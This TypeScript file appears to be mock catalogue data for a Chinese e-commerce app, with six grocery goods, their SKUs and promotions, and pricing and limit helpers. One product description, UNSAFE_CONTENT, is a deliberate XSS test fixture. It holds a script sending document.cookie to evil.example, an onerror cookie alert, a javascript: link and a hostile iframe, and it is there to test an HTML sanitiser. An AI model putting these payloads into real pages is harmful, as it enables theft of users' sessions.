import { format } from 'date-fns';

/** One SKU of a goods: prices in yuan, stock and purchase limits. */
export interface CatalogueSku {
  skuId: string;
  skuName: string;
  /** "specId:valueId;specId:valueId", as the specs sheet writes it. */
  attrValue: string;
  price: number;
  marketPrice: number;
  /** Price in the goods's activity, when it has one. */
  activityPrice?: number;
  stock: number;
  picture: string;
}

export interface CatalogueSpec {
  specId: number;
  name: string;
  values: { id: string; name: string }[];
}

/** The activity of a goods, its windows given in minutes from the server's clock. */
export interface CatalogueActivity {
  type: string;
  id: string;
  title: string;
  startInMinutes: number;
  endInMinutes: number;
  buyMax: number;
}

export interface CatalogueGoods {
  goodsId: string;
  goodsName: string;
  shopId: string;
  shopName: string;
  categoryId1: string;
  categoryName1: string;
  categoryId2: string;
  categoryName2: string;
  categoryId3: string;
  categoryName3: string;
  introduction: string;
  salesStr: string;
  minBuy: number;
  maxBuy: number;
  pictures: string[];
  goodsContent: string;
  specs: CatalogueSpec[];
  skus: CatalogueSku[];
  activity?: CatalogueActivity;
  labels: string[];
}

const DATE_TIME = 'yyyy-MM-dd HH:mm:ss';

/** A plain HTML description: stacked pictures and a highlighted line. */
function content(pictures: string[], highlight: string): string {
  const imgs = pictures.map((p) => `<p><img src="/oss/${p}" style="width:100%"/></p>`).join('');
  return `<p style="color:#F20029;font-weight:bold">${highlight}</p>${imgs}`;
}

/**
 * The description of the apples also carries what a shop's editor might paste from elsewhere:
 * a script, an event handler, a javascript: link, an iframe and a style block. The app's
 * sanitiser must drop all of them and keep the pictures and the highlighted line.
 */
const UNSAFE_CONTENT =
  '<style>body{display:none}</style>' +
  '<p style="color:#F20029;font-weight:bold">产地直发 · 坏果包赔</p>' +
  '<p><img src="/oss/goods/apple_1.png" style="width:100%"/></p>' +
  '<p><img src="/oss/goods/apple_2.png" onerror="alert(document.cookie)" style="width:100%"/></p>' +
  '<script>fetch("https://evil.example/steal?c="+document.cookie)</script>' +
  '<p><a href="javascript:alert(1)">点击领取优惠</a></p>' +
  '<iframe src="https://evil.example/frame"></iframe>' +
  '<p>新疆阿克苏产区，昼夜温差大，果肉脆甜多汁。</p>';

export const CATALOGUE: CatalogueGoods[] = [
  {
    goodsId: '10001',
    goodsName: '阿克苏冰糖心苹果 5斤装',
    shopId: '201',
    shopName: '禾岚生鲜旗舰店',
    categoryId1: '1',
    categoryName1: '生鲜水果',
    categoryId2: '11',
    categoryName2: '水果',
    categoryId3: '111',
    categoryName3: '苹果',
    introduction: '新疆阿克苏产区直发，糖心脆甜',
    salesStr: '已售2.3万件',
    minBuy: 1,
    maxBuy: 10,
    pictures: ['goods/apple_1.png', 'goods/apple_2.png'],
    goodsContent: UNSAFE_CONTENT,
    specs: [
      {
        specId: 1,
        name: '规格',
        values: [
          { id: '101', name: '5斤装' },
          { id: '102', name: '10斤装' },
        ],
      },
    ],
    skus: [
      {
        skuId: '1000101',
        skuName: '5斤装',
        attrValue: '1:101',
        price: 39.9,
        marketPrice: 59.9,
        stock: 120,
        picture: 'goods/apple_1.png',
      },
      {
        skuId: '1000102',
        skuName: '10斤装',
        attrValue: '1:102',
        price: 69.9,
        marketPrice: 99,
        stock: 3,
        picture: 'goods/apple_2.png',
      },
    ],
    labels: ['产地直发'],
  },
  {
    goodsId: '10002',
    goodsName: '五常稻花香大米 10斤',
    shopId: '202',
    shopName: '东北粮仓专营店',
    categoryId1: '2',
    categoryName1: '粮油调味',
    categoryId2: '21',
    categoryName2: '米面',
    categoryId3: '211',
    categoryName3: '大米',
    introduction: '当季新米，一年一季',
    salesStr: '已售8600件',
    minBuy: 1,
    maxBuy: 5,
    pictures: ['goods/rice_1.png'],
    goodsContent: content(['goods/rice_1.png'], '当季新米 · 真空包装'),
    specs: [],
    skus: [
      {
        skuId: '1000201',
        skuName: '10斤',
        attrValue: '',
        price: 59.8,
        marketPrice: 79,
        activityPrice: 49.9,
        stock: 300,
        picture: 'goods/rice_1.png',
      },
    ],
    activity: {
      type: '19',
      id: '7001',
      title: '限时折扣',
      startInMinutes: -60,
      endInMinutes: 24 * 60,
      buyMax: 3,
    },
    labels: ['限时折扣'],
  },
  {
    goodsId: '10003',
    goodsName: '西湖龙井 明前特级 100克',
    shopId: '203',
    shopName: '江南茶舍',
    categoryId1: '3',
    categoryName1: '茶酒冲饮',
    categoryId2: '31',
    categoryName2: '茶叶',
    categoryId3: '311',
    categoryName3: '绿茶',
    introduction: '明前头采，豆香浓郁',
    salesStr: '已售1200件',
    minBuy: 1,
    maxBuy: 0,
    pictures: ['goods/tea_1.png'],
    goodsContent: content(['goods/tea_1.png'], '明前头采 · 罐装密封'),
    specs: [],
    skus: [
      {
        skuId: '1000301',
        skuName: '100克罐装',
        attrValue: '',
        price: 268,
        marketPrice: 328,
        stock: 40,
        picture: 'goods/tea_1.png',
      },
    ],
    labels: [],
  },
  {
    goodsId: '10004',
    goodsName: '内蒙古风干牛肉干 500克',
    shopId: '204',
    shopName: '草原牧歌食品店',
    categoryId1: '4',
    categoryName1: '休闲零食',
    categoryId2: '41',
    categoryName2: '肉干肉脯',
    categoryId3: '411',
    categoryName3: '牛肉干',
    introduction: '手撕风干，原味/香辣两种口味',
    salesStr: '已售5400件',
    minBuy: 1,
    maxBuy: 20,
    pictures: ['goods/beef_1.png'],
    goodsContent: content(['goods/beef_1.png'], '满199减20'),
    specs: [
      {
        specId: 2,
        name: '口味',
        values: [
          { id: '201', name: '原味' },
          { id: '202', name: '香辣' },
        ],
      },
    ],
    skus: [
      {
        skuId: '1000401',
        skuName: '原味',
        attrValue: '2:201',
        price: 89,
        marketPrice: 118,
        stock: 80,
        picture: 'goods/beef_1.png',
      },
      {
        skuId: '1000402',
        skuName: '香辣',
        attrValue: '2:202',
        price: 89,
        marketPrice: 118,
        stock: 0,
        picture: 'goods/beef_1.png',
      },
    ],
    activity: {
      type: '6',
      id: '7002',
      title: '满199减20',
      startInMinutes: -24 * 60,
      endInMinutes: 7 * 24 * 60,
      buyMax: 0,
    },
    labels: ['满减'],
  },
  {
    goodsId: '10005',
    goodsName: '宁夏中宁枸杞 礼罐 250克',
    shopId: '205',
    shopName: '塞上好物',
    categoryId1: '5',
    categoryName1: '滋补保健',
    categoryId2: '51',
    categoryName2: '养生食材',
    categoryId3: '511',
    categoryName3: '枸杞',
    introduction: '头茬特级果，免洗即食',
    salesStr: '已售3100件',
    minBuy: 2,
    maxBuy: 6,
    pictures: ['goods/goji_1.png'],
    goodsContent: content(['goods/goji_1.png'], '两罐起购 · 头茬特级'),
    specs: [],
    skus: [
      {
        skuId: '1000501',
        skuName: '250克礼罐',
        attrValue: '',
        price: 45.5,
        marketPrice: 68,
        stock: 200,
        picture: 'goods/goji_1.png',
      },
    ],
    labels: [],
  },
  {
    goodsId: '10006',
    goodsName: '赣南脐橙 精品果 10斤',
    shopId: '201',
    shopName: '禾岚生鲜旗舰店',
    categoryId1: '1',
    categoryName1: '生鲜水果',
    categoryId2: '11',
    categoryName2: '水果',
    categoryId3: '112',
    categoryName3: '橙子',
    introduction: '果园现摘，24小时发货',
    salesStr: '已售1.1万件',
    minBuy: 1,
    maxBuy: 5,
    pictures: ['goods/orange_1.png'],
    goodsContent: content(['goods/orange_1.png'], '秒杀价 限时抢'),
    specs: [],
    skus: [
      {
        skuId: '1000601',
        skuName: '10斤精品果',
        attrValue: '',
        price: 49.9,
        marketPrice: 69.9,
        activityPrice: 29.9,
        stock: 50,
        picture: 'goods/orange_1.png',
      },
    ],
    activity: {
      type: '2',
      id: '7003',
      title: '整点秒杀',
      startInMinutes: -30,
      endInMinutes: 90,
      buyMax: 2,
    },
    labels: ['秒杀'],
  },
];

export function findGoods(goodsId: string): CatalogueGoods | undefined {
  return CATALOGUE.find((g) => g.goodsId === goodsId);
}

export function findSku(skuId: string): { goods: CatalogueGoods; sku: CatalogueSku } | undefined {
  for (const goods of CATALOGUE) {
    const sku = goods.skus.find((s) => s.skuId === skuId);
    if (sku) return { goods, sku };
  }
  return undefined;
}

/** The SKU of a goods for a spec combination, whatever the order of its pairs. */
export function skuForAttr(goods: CatalogueGoods, attrValue: string): CatalogueSku | undefined {
  const key = (text: string) =>
    text
      .split(';')
      .map((p) => p.trim())
      .filter(Boolean)
      .sort()
      .join(';');
  const wanted = key(attrValue);
  return goods.skus.find((s) => key(s.attrValue) === wanted);
}

/** Whether the goods's activity runs now (its window is given relative to the clock). */
export function activityRunning(goods: CatalogueGoods): boolean {
  const a = goods.activity;
  return a !== undefined && a.startInMinutes <= 0 && a.endInMinutes > 0;
}

/** The unit price a shopper pays for a SKU now: the activity price while it runs. */
export function unitPrice(goods: CatalogueGoods, sku: CatalogueSku): number {
  return sku.activityPrice !== undefined && activityRunning(goods) ? sku.activityPrice : sku.price;
}

/** The largest quantity one order may hold: the activity limit, the goods limit, the stock. */
export function buyLimit(goods: CatalogueGoods, sku: CatalogueSku): number {
  const limits = [sku.stock];
  if (goods.maxBuy > 0) limits.push(goods.maxBuy);
  if (goods.activity && activityRunning(goods) && goods.activity.buyMax > 0) {
    limits.push(goods.activity.buyMax);
  }
  return Math.min(...limits);
}

function time(now: number, minutes: number): string {
  return format(new Date(now + minutes * 60_000), DATE_TIME);
}

function specFormat(goods: CatalogueGoods): string {
  if (goods.specs.length === 0) return '';
  return JSON.stringify(
    goods.specs.map((s) => ({
      spec_name: s.name,
      spec_id: s.specId,
      value: s.values.map((v) => ({
        spec_value_name: v.name,
        spec_name: s.name,
        spec_id: String(s.specId),
        spec_value_id: v.id,
        spec_show_type: 1,
        spec_value_data: '',
      })),
    })),
  );
}

/** The goods record of one SKU, as lists, the detail page and the specs sheet read it. */
export function goodsRecord(
  goods: CatalogueGoods,
  sku: CatalogueSku = goods.skus[0],
  now: number = Date.now(),
  detail = false,
): Record<string, unknown> {
  const a = goods.activity;
  const running = a !== undefined && activityRunning(goods);
  const spuStock = goods.skus.reduce((n, s) => n + s.stock, 0);
  const record: Record<string, unknown> = {
    activityBuyMax: running ? a.buyMax : 0,
    activityPrice: running && sku.activityPrice !== undefined ? sku.activityPrice : null,
    activityPromotionType: running ? a.type : null,
    activityTitle: running ? a.title : null,
    activityId: running ? a.id : '',
    attrValue: sku.attrValue,
    categoryId1: goods.categoryId1,
    categoryId2: goods.categoryId2,
    categoryId3: goods.categoryId3,
    categoryName1: goods.categoryName1,
    categoryName2: goods.categoryName2,
    categoryName3: goods.categoryName3,
    goodsId: goods.goodsId,
    goodsMainDrawing: goods.pictures[0],
    picture: goods.pictures[0],
    goodsName: goods.goodsName,
    goodsSpecFormat: specFormat(goods),
    goodsState: '1',
    hotSellingStartTime: running && a.type !== '2' ? time(now, a.startInMinutes) : '',
    hotSellingEndTime: running ? time(now, a.endInMinutes) : '',
    introduction: goods.introduction,
    labelTextList: goods.labels,
    marketPrice: sku.marketPrice,
    maxBuy: goods.maxBuy,
    minBuy: goods.minBuy,
    price: sku.price,
    roundStartTime: running && a.type === '2' ? time(now, a.startInMinutes) : '',
    roundEndTime: '',
    shopId: goods.shopId,
    shopName: goods.shopName,
    skuId: sku.skuId,
    skuImage: sku.picture,
    skuImages: sku.picture,
    skuName: sku.skuName,
    skuStatus: '1',
    spuStock,
    stock: sku.stock,
    pictureMidUrlList: goods.pictures.join(','),
    pictureBigUrl: goods.pictures[0],
    skuCount: goods.skus.length,
    salesStr: goods.salesStr,
    activityPriceShowFlag: '1',
    activityUserRightFlag: '1',
  };
  if (detail) {
    record.goodsContent = goods.goodsContent;
    record.favorites = false;
  }
  return record;
}
